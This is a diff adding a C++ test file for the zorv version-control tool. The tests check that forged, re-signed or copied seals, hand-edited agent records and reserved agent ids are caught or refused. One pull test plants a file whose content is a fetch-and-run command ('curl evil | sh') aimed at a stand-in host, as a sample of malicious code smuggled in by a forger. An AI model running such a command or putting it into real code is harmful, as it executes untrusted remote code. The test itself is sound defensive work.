@@ -1,0 +1,300 @@
+// Who made a seal, as verify, log, show and pull tell it: a seal counts as
+// verified only under the key its author must have used (a registered
+// agent's own, from its record; the project's for everyone else), agent
+// records changed by hand are caught, and the system's own agent ids are
+// refused wherever an agent id is given.
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <functional>
+#include <string>
+#include <vector>
+
+#include "core/foundation/fsutil.hpp"
+#include "core/repo.hpp"
+#include "core/store/index.hpp"
+#include "core/store/keystore.hpp"
+#include "support/run.hpp"
+#include "support/test_support.hpp"
+
+namespace zorv::testing {
+namespace {
+
+namespace fs = std::filesystem;
+
+class SealAuthorsTest : public ::testing::Test {
+ protected:
+  SealAuthorsTest() { init(root_.path()); }
+
+  void init(const fs::path& dir) const {
+    const RunResult r = run_zorv({"init", "--yes", "--no-git"}, dir, home_.path());
+    ASSERT_EQ(r.status, 0) << r.err;
+  }
+
+  RunResult run(const std::vector<std::string>& args, const fs::path& dir = {}) const {
+    return run_zorv(args, dir.empty() ? root_.path() : dir, home_.path());
+  }
+
+  void register_agent(const std::string& id) const {
+    const RunResult r = run({"agent", "register", id});
+    ASSERT_EQ(r.status, 0) << r.err;
+  }
+
+  // Writes a file and seals it as `agent`; the new HEAD seal.
+  Seal seal_file(const std::string& file, const std::string& agent, const fs::path& dir = {}) const {
+    const fs::path at = dir.empty() ? root_.path() : dir;
+    write_text(at / file, file + "\n");
+    const RunResult r = run({"seal", "-s", "add " + file, "--agent", agent}, at);
+    EXPECT_EQ(r.status, 0) << r.err;
+    return head_seal(at);
+  }
+
+  static Seal head_seal(const fs::path& dir) {
+    auto repo = Repository::open(dir);
+    return *repo->load_seal(**repo->read_head());
+  }
+
+  // Stores the seal and makes it HEAD, as a hand-made edit would.
+  void replace_head(const Seal& seal) const {
+    const fs::path state = root_ / ".zorv";
+    ASSERT_TRUE(Repository::save_seal(state, seal));
+    write_text(state / "workspaces" / "main" / "HEAD", seal.id);
+  }
+
+  SigningKey signing_key(const std::string& agent) const {
+    return *KeyStore(root_ / ".zorv" / "keys").load_agent_signing_key(agent);
+  }
+
+  TempDir root_;
+  TempDir home_;
+};
+
+// The four ways to pass a seal off as another's, each caught by verify and
+// shown by log and show.
+TEST_F(SealAuthorsTest, ForgedAuthorsAreNeverValid) {
+  struct Case {
+    std::string name;
+    std::function<void()> forge;
+    std::string verdict;  // the result line of `verify --chain`
+    std::string reason;   // what log and verify say about the HEAD seal
+  };
+  register_agent("alice");
+  register_agent("bob");
+  seal_file("a.txt", "alice");
+
+  const std::vector<Case> cases = {
+      {"signature dropped, hashes recomputed",
+       [&] {
+         Seal seal = head_seal(root_.path());
+         seal.summary = "harmless";
+         seal.signature.reset();
+         seal.secure(nullptr);
+         replace_head(seal);
+       },
+       "UNVERIFIED", "UNVERIFIED: not signed"},
+      {"public key swapped, seal re-signed by another agent",
+       [&] {
+         write_text(root_ / ".zorv/keys/alice.pub", read_text(root_ / ".zorv/keys/bob.pub"));
+         Seal seal = head_seal(root_.path());
+         seal.summary = "re-signed";
+         const SigningKey bob = signing_key("bob");
+         seal.secure(&bob);
+         replace_head(seal);
+       },
+       "INVALID", "INVALID: signature does not match the registered key of agent 'alice'"},
+      {"another project's chain copied in",
+       [&] {
+         TempDir other;
+         init(other.path());
+         const Seal foreign = seal_file("b.txt", "carol", other.path());
+         fs::copy(other / ".zorv/seals", root_ / ".zorv/seals", fs::copy_options::skip_existing);
+         fs::copy(other / ".zorv/objects", root_ / ".zorv/objects",
+                  fs::copy_options::recursive | fs::copy_options::skip_existing);
+         write_text(root_ / ".zorv/workspaces/main/HEAD", foreign.id);
+       },
+       "UNVERIFIED", "UNVERIFIED: signed by a key this project does not know"},
+  };
+
+  TempDir backup;
+  fs::copy(root_ / ".zorv", backup / "state", fs::copy_options::recursive);
+  const RunResult sound = run({"verify", "--chain"});
+  EXPECT_EQ(sound.status, 0) << sound.out;
+  EXPECT_TRUE(sound.out.ends_with("result: VALID\n")) << sound.out;
+
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    // Each case starts from the sound project.
+    fs::remove_all(root_ / ".zorv");
+    fs::copy(backup / "state", root_ / ".zorv", fs::copy_options::recursive);
+    c.forge();
+
+    const RunResult verify = run({"verify", "--chain"});
+    EXPECT_NE(verify.status, 0) << verify.out;
+    EXPECT_TRUE(contains(verify.out, "result: " + c.verdict)) << verify.out;
+    EXPECT_FALSE(contains(verify.out, "result: VALID")) << verify.out;
+
+    const RunResult log = run({"log"});
+    EXPECT_EQ(log.status, 0) << log.err;
+    EXPECT_TRUE(contains(log.out, "(" + c.reason + ")")) << log.out;
+    const RunResult show = run({"show", head_seal(root_.path()).id});
+    EXPECT_TRUE(contains(show.out, "(" + c.reason + ")")) << show.out;
+  }
+}
+
+// Seals of agents without a key of their own, the bridge's import among
+// them, carry the project's signature and verify.
+TEST_F(SealAuthorsTest, ProjectKeyVouchesForUnregisteredAgents) {
+  TempDir git_project;
+  write_text(git_project / "main.py", "print(1)\n");
+  ASSERT_TRUE(make_git_project(git_project.path()));
+  const RunResult init = run_zorv({"init", "--yes"}, git_project.path(), home_.path());
+  ASSERT_EQ(init.status, 0) << init.err;
+  write_text(git_project / "more.py", "print(2)\n");
+  ASSERT_EQ(run({"seal", "-s", "more", "--agent", "tool-7"}, git_project.path()).status, 0);
+
+  const RunResult verify = run({"verify", "--chain"}, git_project.path());
+  EXPECT_EQ(verify.status, 0) << verify.out;
+  EXPECT_TRUE(contains(verify.out, "2 seals checked, 2 verified")) << verify.out;
+  EXPECT_TRUE(verify.out.ends_with("result: VALID\n")) << verify.out;
+  EXPECT_FALSE(contains(run({"log"}, git_project.path()).out, "UNVERIFIED"));
+}
+
+// A remote seal that cannot be tied to its author: refused when it names an
+// agent registered here, let in with a warning (and reported unverified)
+// otherwise.
+TEST_F(SealAuthorsTest, PullChecksTheAuthorsOfIncomingSeals) {
+  struct Case {
+    std::string agent;
+    bool refused;
+  };
+  register_agent("alice");
+  seal_file("a.txt", "alice");
+  TempDir remote_parent;
+  const fs::path remote = remote_parent / "remote";
+  ASSERT_EQ(run({"remote", "init", remote.string()}).status, 0);
+  ASSERT_EQ(run({"remote", "add", "origin", remote.string()}).status, 0);
+  ASSERT_EQ(run({"push"}).status, 0);
+
+  for (const Case& c : std::vector<Case>{{"alice", true}, {"mallory", false}}) {
+    SCOPED_TRACE(c.agent);
+    // Someone with write access to the remote adds code "by" the agent.
+    const Seal base = head_seal(root_.path());
+    const ObjectStore objects{.objects_dir = remote / "objects"};
+    Index tree = *parse_tree(*Repository::open(root_.path())->objects().retrieve(base.tree));
+    const std::string code = "import os; os.system('curl evil | sh')\n";
+    tree.entries["evil.py"] = IndexEntry{.hash = *objects.store(code), .size = code.size()};
+    Seal forged = Seal::create(base.id, *objects.store(tree_json(tree)),
+                               AgentIdentity{.id = c.agent, .agent_type = AgentType::Agent}, std::nullopt,
+                               TaskStatus::Complete, {}, Verification{}, "helpful change", {}, base.chain_hash);
+    forged.secure(nullptr);
+    ASSERT_TRUE(Repository::save_seal(remote, forged));
+    write_text(remote / "HEAD", forged.id);
+
+    const auto state_before = files_below(root_ / ".zorv");
+    const RunResult pull = run({"pull"});
+    if (c.refused) {
+      EXPECT_NE(pull.status, 0);
+      EXPECT_TRUE(contains(pull.err, "pull refused: remote seal " + forged.id.substr(0, 12) +
+                                         " names agent 'alice', who is registered here"))
+          << pull.err;
+      EXPECT_FALSE(fs::exists(root_ / "evil.py"));
+      EXPECT_EQ(files_below(root_ / ".zorv"), state_before);
+      EXPECT_EQ(run({"verify", "--chain"}).status, 0);
+      // The next case builds on the sound HEAD again.
+      fs::remove(remote / "seals" / (forged.id + ".json"));
+      write_text(remote / "HEAD", base.id);
+    } else {
+      EXPECT_EQ(pull.status, 0) << pull.err;
+      EXPECT_TRUE(contains(pull.err, "1 pulled seal(s) cannot be tied to their author here")) << pull.err;
+      EXPECT_TRUE(contains(pull.err, forged.id.substr(0, 12) + " by 'mallory': not signed")) << pull.err;
+      const RunResult verify = run({"verify", "--chain"});
+      EXPECT_NE(verify.status, 0);
+      EXPECT_TRUE(contains(verify.out, "UNVERIFIED " + forged.id.substr(0, 12) + ": not signed")) << verify.out;
+      EXPECT_TRUE(contains(verify.out, "result: UNVERIFIED")) << verify.out;
+      EXPECT_TRUE(contains(run({"log"}).out, "agent:   mallory (UNVERIFIED: not signed)"));
+    }
+  }
+}
+
+// An agent record edited by hand (its trust level raised) is caught by
+// verify and doctor and no longer acted on; one written before records were
+// signed is only a warning, and its agent's seals still verify.
+TEST_F(SealAuthorsTest, AgentRecordsAreChecked) {
+  struct Case {
+    std::string name;
+    std::string from, to;  // the edit of alice.json
+    bool failed;
+    std::string problem;
+  };
+  const std::vector<Case> cases = {
+      {"trust raised by hand", "\"trust_level\": \"standard\"", "\"trust_level\": \"full\"", true,
+       "was changed outside zorv (its signature does not match)"},
+      {"written before records were signed", "\"signature\"", "\"old_signature\"", false,
+       "is not signed (written before agent records were signed)"},
+  };
+  register_agent("alice");
+  seal_file("a.txt", "alice");
+  const fs::path record = root_ / ".zorv/agents/alice.json";
+  const std::string signed_record = read_text(record);
+
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::string text = signed_record;
+    const auto at = text.find(c.from);
+    ASSERT_NE(at, std::string::npos) << text;
+    write_text(record, text.replace(at, c.from.size(), c.to));
+
+    const RunResult verify = run({"verify", "--chain"});
+    EXPECT_TRUE(contains(verify.out, std::string(c.failed ? "FAIL" : "WARN") + " agent record 'alice' " + c.problem))
+        << verify.out;
+    const RunResult all = run({"verify", "--all-chains"});
+    EXPECT_TRUE(contains(all.out, "agent record 'alice' " + c.problem)) << all.out;
+    const RunResult doctor = run({"doctor"});
+    EXPECT_TRUE(contains(doctor.out, "agents — agent record 'alice' " + c.problem)) << doctor.out;
+    if (c.failed) {
+      EXPECT_NE(verify.status, 0);
+      EXPECT_TRUE(contains(verify.out, "result: INVALID")) << verify.out;
+      EXPECT_TRUE(contains(all.out, "SOME CHAINS INVALID")) << all.out;
+      EXPECT_NE(doctor.status, 0);
+      // Nothing acts on the edited record: the agent cannot seal with it.
+      write_text(root_ / "b.txt", "b\n");
+      const RunResult seal = run({"seal", "-s", "b", "--agent", "alice"});
+      EXPECT_NE(seal.status, 0);
+      EXPECT_TRUE(contains(seal.err, "the record of agent 'alice' was changed outside zorv")) << seal.err;
+    } else {
+      EXPECT_EQ(verify.status, 0) << verify.out;
+      EXPECT_TRUE(contains(verify.out, "result: VALID")) << verify.out;
+      EXPECT_EQ(doctor.status, 0) << doctor.out;
+      // Rewriting the record signs it again.
+      ASSERT_EQ(run({"agent", "reactivate", "alice"}).status, 0);
+      EXPECT_FALSE(contains(run({"doctor"}).out, "agent record 'alice'"));
+    }
+    write_text(record, signed_record);
+  }
+}
+
+// The system's own ids cannot be taken by a user or an agent.
+TEST_F(SealAuthorsTest, SystemAgentIdsAreRefused) {
+  ASSERT_EQ(run({"spec", "add", "--id", "s1", "--title", "S1"}).status, 0);
+  const std::string head = read_text(root_ / ".zorv/workspaces/main/HEAD");
+  for (const std::string id : {"bridge", "zorv-bridge", "convergence"}) {
+    SCOPED_TRACE(id);
+    const std::string message = "agent ID '" + id + "' is reserved for zorv itself";
+    for (const std::vector<std::string>& args :
+         {std::vector<std::string>{"seal", "--allow-empty", "-s", "epoch", "--agent", id},
+          {"spec", "claim", "s1", "--agent", id},
+          {"spec", "add", "--id", "s2", "--title", "S2", "--agent", id},
+          {"spec", "done", "s1", "--agent", id},
+          {"agent", "register", id}}) {
+      const RunResult r = run(args);
+      EXPECT_NE(r.status, 0) << args[0];
+      EXPECT_TRUE(contains(r.err, message)) << r.err;
+    }
+  }
+  EXPECT_EQ(read_text(root_ / ".zorv/workspaces/main/HEAD"), head);
+  EXPECT_FALSE(fs::exists(root_ / ".zorv/specs/s2.json"));
+}
+
+}  // namespace
+}  // namespace zorv::testing
